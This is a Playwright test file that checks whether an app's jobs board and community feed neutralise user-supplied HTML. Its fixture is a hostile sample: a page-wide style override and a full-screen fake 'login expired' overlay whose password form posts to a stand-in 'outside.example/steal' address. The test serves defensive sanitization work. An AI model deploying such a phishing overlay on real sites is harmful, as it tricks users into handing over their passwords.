// User HTML on the jobs board and in the community feed: a listing with a style block, a fixed
// full-screen "login expired" layer, a password form and an outside link shows as plain content.
// Nothing lies over the list, the app keeps its colours, and the link opens the web view.
import type { Page } from '@playwright/test'
import { expect, test } from './fixtures'

const JOBS = '[data-page="pages_rczp/home/index"]'
const FEED = '[data-page="pages_home/home/faxian"]'
const WEB_VIEW = '[data-page="pages/web-view/web-view"]'
const OUTSIDE = 'https://outside.example/job'

/**
 * Each part has its check in expectPlain: the style block its colours and style count, the fixed
 * layer its position and size, the form its password field. The paragraph's link is the one
 * content that must still work.
 */
const HOSTILE =
  '<style>*{color:#f00!important;background:#000!important}</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay">登录已过期，请重新登录' +
  '<form action="https://outside.example/steal"><input type="password" name="pwd"><button>重新登录</button></form></div>' +
  `<p>招聘熨烫工 <a href="${OUTSIDE}" target="_top">岗位详情</a></p>`

/** The first row of a local-life list reply carries `field` = the hostile HTML. */
async function hostileFirstRow(page: Page, route: string, field: string) {
  // Requests with is_stick=1 are left alone, so the changed row enters through the ordinary list
  // only.
  await page.route(
    (url) => url.pathname.endsWith(`/apiqdr.php/${route}`) && url.searchParams.get('is_stick') !== '1',
    async (r) => {
      const response = await r.fetch()
      const body = await response.json()
      const rows = body?.data?.data
      // Replies without rows pass unchanged, and so do later pages; loading more therefore does
      // not bring a second copy. Number() accepts the page number as text or as a number.
      if (Array.isArray(rows) && rows.length && Number(body.data.current_page) === 1) rows[0][field] = HOSTILE
      await r.fulfill({ response, json: body })
    },
  )
  // The link's target is answered here, so the web view's frame needs no outside network.
  await page.route(`${OUTSIDE}*`, (r) => r.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }))
}

/** Nothing of the content covers the screen, restyles the app or asks for a password. */
async function expectPlain(page: Page, content: string) {
  const html = page.locator(content).filter({ hasText: '登录已过期' }).first()
  // This check retries until the content is drawn; the measuring below happens once and would
  // throw if the box were not there yet.
  await expect(html).toContainText('招聘熨烫工')
  await expect(page.locator('input[type="password"]')).toHaveCount(0)
  // The function runs in the browser and cannot see the test's variables, so the selector is
  // passed in as an argument.
  const found = await page.evaluate((selector) => {
    const box = [...document.querySelectorAll(selector)].find((el) => el.textContent?.includes('登录已过期'))!
    // Only the descendants are counted for styles and classes, because the box itself is the app's
    // element and may carry its own class.
    const inner = [...box.querySelectorAll('*')]
    const layer = box.getBoundingClientRect()
    return {
      fixed: inner.filter((el) => getComputedStyle(el).position === 'fixed').length,
      styled: inner.filter((el) => el.hasAttribute('style') || el.hasAttribute('class')).length,
      styleBlocks: [...document.querySelectorAll('style')].filter((s) => s.textContent?.includes('#f00')).length,
      coversScreen: [box, ...inner].some((el) => {
        const r = el.getBoundingClientRect()
        // Covering means the full width and at least half the height: in a 400 by 800 window, an
        // element 400 wide and 400 high counts, one 380 wide does not.
        return r.width >= innerWidth && r.height >= innerHeight / 2
      }),
      insideRow: layer.width < innerWidth,
      bodyColour: getComputedStyle(document.body).backgroundColor,
    }
  }, content)
  expect(found).toMatchObject({ fixed: 0, styled: 0, styleBlocks: 0, coversScreen: false, insideRow: true })
  // Kept apart from the exact checks: the app may have any background except the black that the
  // style block asks for.
  expect(found.bodyColour).not.toBe('rgb(0, 0, 0)')
  return html
}

async function expectWebView(page: Page, content: string) {
  // Taken before the click, to compare the part in front of "#" afterwards: the link asks for the
  // top window, yet the app itself must stay loaded.
  const before = page.url()
  await page.locator(content).getByText('岗位详情').first().click()
  await expect(page.locator(WEB_VIEW)).toBeVisible()
  expect(page.url().startsWith(before.split('#')[0])).toBe(true)
  await expect(page.locator(`${WEB_VIEW} iframe`)).toHaveAttribute('src', OUTSIDE)
}

test('the jobs board shows a hostile listing as plain content and opens its link in the web view', async ({ page, trap }) => {
  await hostileFirstRow(page, 'workList', 'detail')
  await page.goto('/#/pages_rczp/home/index')
  const rows = page.locator(`${JOBS} .listing-board__box[data-tab="0"] .listing-row`)
  // A fourth visible row shows that the list goes on below the changed first one.
  await expect(rows.nth(3)).toBeVisible()
  // The name lies outside the inserted HTML, so red here would mean that its style block reached
  // the app.
  const colour = await rows
    .nth(0)
    .locator('.listing-row__name')
    .evaluate((el) => getComputedStyle(el).color)
  expect(colour).not.toBe('rgb(255, 0, 0)')
  await expectPlain(page, `${JOBS} .listing-row__html`)
  await page.screenshot({ path: test.info().outputPath('jobs-hostile.png') })
  // The folded text opens, then its link is tapped.
  await rows.filter({ hasText: '登录已过期' }).getByRole('button', { name: '点击展开' }).click()
  await expectWebView(page, JOBS)
  // Read last, so the findings cover the web view as well as the list.
  expect(trap.findings()).toEqual([])
})

test('the community feed shows a hostile post as plain content and opens its link in the web view', async ({ page, trap }) => {
  // The reply is prepared before the app opens, so even the feed's first load carries the post.
  await hostileFirstRow(page, 'friendsList', 'content')
  await page.goto('/#/pages/home/home')
  // This road passes through a login form before the feed, unlike the jobs board, which opens
  // directly.
  await page.locator('[data-page="pages/home/home"] .tar-ber').getByRole('button', { name: '发现' }).click()
  const login = page.locator('[data-page="pages_home/home/login"]')
  await login.getByPlaceholder('请输入手机号').fill('13900002026')
  await login.getByPlaceholder('请输入密码').fill('Life2026')
  await login.getByRole('button', { name: '登陆', exact: true }).click()
  const feed = page.locator(FEED).last()
  // The full ten posts are there with the changed one among them.
  await expect(feed.locator('[data-test="post"]')).toHaveCount(10)
  const colour = await feed
    .locator('.dynamic__name')
    .first()
    .evaluate((el) => getComputedStyle(el).color)
  expect(colour).not.toBe('rgb(255, 0, 0)')
  await expectPlain(page, `${FEED} .dynamic__content`)
  await page.screenshot({ path: test.info().outputPath('feed-hostile.png') })
  await expectWebView(page, FEED)
  expect(trap.findings()).toEqual([])
})
